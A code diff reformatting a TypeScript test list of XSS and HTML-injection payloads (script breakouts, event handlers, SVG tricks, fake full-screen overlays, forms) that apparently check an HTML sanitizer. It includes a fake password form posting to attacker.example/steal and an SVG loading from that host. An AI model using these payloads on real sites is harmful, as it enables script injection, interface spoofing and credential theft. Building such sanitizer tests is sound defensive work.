@@ -20,7 +20,7 @@ const list: Array<[kind: string, html: string]> = [
   ['script', '<script type="module">top.__xss(6)</script>'],
   ['breakout', '"><script>top.__xss(7)</script>'],
   ['breakout', '</textarea></title></style><script>top.__xss(8)</script>'],
-  ['breakout', "'\"--></script><svg/onload=top.__xss(9)>"],
+  ['breakout', '\'"--></script><svg/onload=top.__xss(9)>'],
 
   // event handlers on every kind of element
   ['handler', '<img src=x onerror="top.__xss(10)">'],
@@ -72,8 +72,14 @@ const list: Array<[kind: string, html: string]> = [
   ['svg', '<svg><script>top.__xss(50)</script></svg>'],
   ['svg', '<svg><animate onbegin=top.__xss(51) attributeName=x dur=1s></animate></svg>'],
   ['svg', '<svg><a xlink:href="javascript:top.__xss(52)"><text x=20 y=20>SVG</text></a></svg>'],
-  ['svg', '<svg><use href="data:image/svg+xml,<svg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22><image href=%221%22 onerror=%22top.__xss(53)%22/></svg>#x"/></svg>'],
-  ['svg', '<svg><set attributeName="onmouseover" to="top.__xss(54)"/><animate attributeName="href" values="javascript:top.__xss(54)"/></svg>'],
+  [
+    'svg',
+    '<svg><use href="data:image/svg+xml,<svg id=%22x%22 xmlns=%22http://www.w3.org/2000/svg%22><image href=%221%22 onerror=%22top.__xss(53)%22/></svg>#x"/></svg>',
+  ],
+  [
+    'svg',
+    '<svg><set attributeName="onmouseover" to="top.__xss(54)"/><animate attributeName="href" values="javascript:top.__xss(54)"/></svg>',
+  ],
   ['svg', '<svg><foreignObject><iframe srcdoc="<script>top.__xss(55)</script>"></iframe></foreignObject></svg>'],
   ['svg', '<svg><image href="http://attacker.example/i.png"/></svg>'],
 
@@ -94,14 +100,23 @@ const list: Array<[kind: string, html: string]> = [
 
   // overlays that would cover the app
   ['overlay', '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:#fff;z-index:99999">Подделка</div>'],
-  ['overlay', '<div class="v-overlay v-overlay--active position-fixed w-100 h-100 top-0 left-0" style="z-index:3000;background:#000">Подделка</div>'],
-  ['overlay', '<img src="{SERVER}/i/nothing.png" style="position:absolute;top:0;left:0;width:3000px;height:3000px" width="3000" height="3000">'],
+  [
+    'overlay',
+    '<div class="v-overlay v-overlay--active position-fixed w-100 h-100 top-0 left-0" style="z-index:3000;background:#000">Подделка</div>',
+  ],
+  [
+    'overlay',
+    '<img src="{SERVER}/i/nothing.png" style="position:absolute;top:0;left:0;width:3000px;height:3000px" width="3000" height="3000">',
+  ],
   ['overlay', '<div class="position-absolute" style="inset:-1000px;background:red">Подделка</div>'],
   ['overlay', '<dialog open style="position:fixed;inset:0">Подделка</dialog>'],
 
   // forms
   ['form', '<form action="javascript:top.__xss(74)"><button>Отправить</button></form>'],
-  ['form', '<form action="http://attacker.example/steal" method="post"><input name="password" type="password" placeholder="Пароль"><button>Войти</button></form>'],
+  [
+    'form',
+    '<form action="http://attacker.example/steal" method="post"><input name="password" type="password" placeholder="Пароль"><button>Войти</button></form>',
+  ],
   ['form', '<button formaction="javascript:top.__xss(76)">Отправить</button>'],
   ['form', '<input type="image" src="x" onerror="top.__xss(77)">'],
   ['form', '<isindex action="javascript:top.__xss(78)" type="image">'],
